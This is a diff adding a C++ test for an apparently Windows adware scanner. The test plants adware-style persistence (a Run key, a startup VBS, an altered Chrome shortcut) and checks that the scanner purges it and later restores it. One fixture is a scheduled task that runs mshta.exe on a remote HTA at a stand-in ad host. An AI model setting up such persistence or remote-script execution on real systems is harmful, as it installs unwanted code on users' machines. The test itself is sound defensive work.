@@ -367,6 +367,137 @@ TEST(Win32Engine, RunValueFoundAndRemovedForReal) {
     EXPECT_TRUE(quarantined);
 }
 
+// The Windows backend without PowerShell (Wine has none): shortcuts are
+// "reset" by writing the bytes a reset would leave, so the purge and the
+// restore of everything else run against the real registry, task tools
+// and file system.
+class NoPowerShellPlatform : public Win32Platform {
+public:
+    explicit NoPowerShellPlatform(std::string after) : after_(std::move(after)) {}
+    ProcessOutput run_powershell(const std::string& command) override {
+        const std::string head = "$sh = New-Object -ComObject WScript.Shell; $s = $sh.CreateShortcut('";
+        if (const auto at = command.find(head); at != std::string::npos) {
+            const auto from = at + head.size();
+            const std::string path = command.substr(from, command.find('\'', from) - from);
+            std::ofstream(std::filesystem::path(wide(path)), std::ios::binary) << after_;
+            return {true, {}, 0, {}};
+        }
+        return {true, {}, 0, "{\"TargetPath\": \"C:\\\\chrome.exe\", \"Arguments\": \"\"}"};
+    }
+
+private:
+    std::string after_;
+};
+
+std::string file_bytes(const std::filesystem::path& p) {
+    std::ifstream in(p, std::ios::binary);
+    return std::string(std::istreambuf_iterator<char>(in), {});
+}
+
+TEST(Win32Engine, PurgeThenRestoreGivesBackValueTaskScriptAndShortcut) {
+    const std::string run = "Software\\Microsoft\\Windows\\CurrentVersion\\Run";
+    const std::string value_name = "OrvaneRestoreTest";
+    set_string(run, value_name, REG_EXPAND_SZ, "%LOCALAPPDATA%\\pop\\pop.exe https://pop.adnet.example/");
+    struct Cleanup {
+        std::string run, name;
+        ~Cleanup() {
+            HKEY k = nullptr;
+            if (RegOpenKeyExW(HKEY_CURRENT_USER, wide(run).c_str(), 0, KEY_SET_VALUE, &k) == ERROR_SUCCESS) {
+                RegDeleteValueW(k, wide(name).c_str());
+                RegCloseKey(k);
+            }
+            run_program(find_system_program(L"schtasks"), {"/delete", "/tn", "\\OrvaneRestoreTest\\PopTask", "/f"});
+        }
+    } cleanup{run, value_name};
+
+    Win32Platform plain;
+    const auto value_before = plain.read_registry_raw(RegRoot::CurrentUser, run, value_name);
+    ASSERT_TRUE(value_before.has_value());
+    ASSERT_EQ(value_before->type, static_cast<std::uint32_t>(REG_EXPAND_SZ));
+
+    // A task registered by the system's own tool.
+    TempDir t;
+    const std::filesystem::path xml = t.path() / L"task.xml";
+    std::ofstream(xml, std::ios::binary)
+        << "<?xml version=\"1.0\"?><Task version=\"1.2\" "
+           "xmlns=\"http://schemas.microsoft.com/windows/2004/02/mit/task\"><Actions><Exec>"
+           "<Command>mshta.exe</Command><Arguments>https://ads.adnet.example/pop.hta</Arguments>"
+           "</Exec></Actions></Task>";
+    const std::string task = "\\OrvaneRestoreTest\\PopTask";
+    ASSERT_EQ(run_program(find_system_program(L"schtasks"), {"/create", "/tn", task, "/xml", narrow(xml.wstring())})
+                  .exit_code,
+              0);
+    const auto definition_before = plain.save_scheduled_task(task);
+    ASSERT_TRUE(definition_before.has_value());
+    // The actions as the system stores them (Wine's schtasks keeps an empty
+    // <Exec/>; Windows keeps the command), to compare after the restore.
+    const auto actions = [](const std::string& xml) {
+        std::string text = xml;
+        if (text.size() >= 2 && static_cast<unsigned char>(text[0]) == 0xFF)
+            text = narrow(std::wstring(reinterpret_cast<const wchar_t*>(text.data() + 2), (text.size() - 2) / 2));
+        const auto from = text.find("<Actions"), to = text.find("</Actions>");
+        return from == std::string::npos || to == std::string::npos ? std::string() : text.substr(from, to - from);
+    };
+    ASSERT_FALSE(actions(definition_before->definition).empty()) << definition_before->definition;
+
+    const std::filesystem::path startup = t.path() / L"Startup";
+    std::filesystem::create_directories(startup);
+    const std::filesystem::path script = startup / L"팝업.vbs";
+    const std::string script_body = "CreateObject(\"WScript.Shell\").Run \"https://pop.adnet.example/\"";
+    std::ofstream(script, std::ios::binary) << script_body;
+    const std::filesystem::path link = t.path() / L"Chrome.lnk";
+    static const char kLinkBefore[] = "L\0\0\0 before: chrome.exe https://ads.example";  // NULs as in a link
+    const std::string link_before(kLinkBefore, sizeof kLinkBefore - 1);
+    std::ofstream(link, std::ios::binary) << link_before;
+
+    const auto win = [](const std::filesystem::path& p) { return narrow(p.wstring()); };
+    ThreatList findings = {
+        ThreatItem("reg_1", category::kRegistryStartup, "레지스트리: " + value_name, "", "", risk::kHigh, "r",
+                   Json{{"root_hkey", "HKCU"}, {"key_path", run}, {"value_name", value_name}}),
+        ThreatItem("task_1", category::kScheduledTask, "작업 스케줄러: PopTask", "", "", risk::kHigh, "r",
+                   Json{{"task_name", "PopTask"}, {"task_path", "\\OrvaneRestoreTest\\"}, {"full_name", task}}),
+        ThreatItem("startup_1", category::kStartupFolder, "시작 폴더: 팝업.vbs", "", "", risk::kHigh, "r",
+                   Json{{"file_path", win(script)}}),
+        ThreatItem("shortcut_1", category::kBrowserShortcut, "Chrome.lnk", "", "", risk::kHigh, "r",
+                   Json{{"lnk_path", win(link)}, {"arguments", "https://ads.example"}}),
+    };
+    auto platform = std::make_shared<NoPowerShellPlatform>("L after: chrome.exe");
+    AdwareScanner scanner([](const std::string&) {}, platform);
+    const auto [count, lines] = scanner.clean_threats(findings);
+    ASSERT_EQ(count, 4) << ::testing::PrintToString(lines);
+    ASSERT_FALSE(plain.read_registry_value(RegRoot::CurrentUser, run, value_name).has_value());
+    ASSERT_FALSE(plain.save_scheduled_task(task).has_value());
+    ASSERT_FALSE(std::filesystem::exists(script));
+    ASSERT_EQ(file_bytes(link), "L after: chrome.exe");
+
+    const std::string prefix = "복구용 백업 데이터 저장 완료: ";
+    const auto backup =
+        std::find_if(lines.begin(), lines.end(), [&](const auto& l) { return l.rfind(prefix, 0) == 0; });
+    ASSERT_NE(backup, lines.end());
+    const auto outcome = scanner.restore_items(backup->substr(prefix.size()));
+    EXPECT_EQ(outcome.restored, 4) << ::testing::PrintToString(outcome.lines);
+    EXPECT_EQ(outcome.left, 0);
+
+    const auto value_after = plain.read_registry_raw(RegRoot::CurrentUser, run, value_name);
+    ASSERT_TRUE(value_after.has_value());
+    EXPECT_EQ(value_after->type, value_before->type);
+    EXPECT_EQ(value_after->bytes, value_before->bytes);
+    const auto definition_after = plain.save_scheduled_task(task);
+    ASSERT_TRUE(definition_after.has_value());
+    EXPECT_EQ(actions(definition_after->definition), actions(definition_before->definition));
+    EXPECT_EQ(file_bytes(script), script_body);
+    EXPECT_EQ(file_bytes(link), link_before);
+
+    // Again: nothing is done twice, and a task re-created meanwhile under
+    // the name would be a conflict, never replaced.
+    const auto again = scanner.restore_items(backup->substr(prefix.size()));
+    EXPECT_EQ(again.restored, 0);
+    EXPECT_EQ(again.left, 0);
+    EXPECT_EQ(plain.restore_scheduled_task(task, *definition_before).outcome, PutBack::Outcome::conflict);
+    EXPECT_EQ(plain.create_registry_value(RegRoot::CurrentUser, run, value_name, *value_before).outcome,
+              PutBack::Outcome::conflict);
+}
+
 // A console of our own (a pseudo console, which needs no display, so it
 // works under Wine too) and children started on it; exit codes carry the
 // answers.
